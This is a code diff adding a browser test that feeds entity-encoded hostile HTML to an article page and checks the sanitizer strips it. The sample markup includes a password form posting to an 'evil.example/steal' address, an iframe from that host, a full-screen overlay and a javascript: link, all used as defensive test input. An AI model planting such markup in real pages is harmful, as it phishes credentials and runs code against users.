@@ -55,4 +55,38 @@ export const journeys: Journey[] = [
       await popup.close()
     },
   },
+  {
+    name: 'an article keeps only the markup articles use',
+    async run({ page, open, screenshot }) {
+      // the markup arrives as entities, as the backend sends it
+      const hostile = [
+        '<h3 style="position:fixed;inset:0;z-index:9999;background:#fff">第一条</h3>',
+        '<p class="k-tabbar">正文<strong>加粗</strong><a href="https://ok.example/a">链接</a></p>',
+        '<form action="https://evil.example/steal"><input type="password" name="p"><button>登录</button></form>',
+        // no inline handlers here: the browser reports them to the CSP as soon as they are parsed
+        '<iframe src="https://evil.example/"></iframe><img src="/img/share/card.png" alt="图">',
+        '<a href="javascript:window.__hit=2">点我</a><div data-x="1" aria-label="x">块</div>',
+      ].join('').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;')
+      await page.route('**/api/article/xieyi', route => route.fulfill({ contentType: 'application/json', body: JSON.stringify({ code: 0, msg: '', xieyi: { content: hostile } }) }))
+      await open('pages/me/agreement/agreement')
+      const body = page.locator('.article__body')
+      await body.getByText('第一条').waitFor()
+      await screenshot('article')
+      const found = await body.evaluate(el => ({
+        forms: el.querySelectorAll('form, input, button, iframe, script, style').length,
+        styled: el.querySelectorAll('[style], [class], [data-x], [aria-label]').length,
+        links: [...el.querySelectorAll('a')].map(a => a.getAttribute('href')),
+        kept: ['h3', 'p', 'strong', 'img', 'div'].filter(t => el.querySelector(t)),
+        hit: (window as { __hit?: number }).__hit,
+      }))
+      if (found.forms || found.styled)
+        throw new Error(`the article kept ${found.forms} form or frame elements and ${found.styled} styled ones`)
+      if (JSON.stringify(found.links) !== JSON.stringify(['https://ok.example/a', null]))
+        throw new Error(`links: ${JSON.stringify(found.links)}`)
+      if (found.kept.length !== 5)
+        throw new Error(`kept only ${found.kept.join(',')}`)
+      if (found.hit)
+        throw new Error('a script of the article ran')
+    },
+  },
 ]
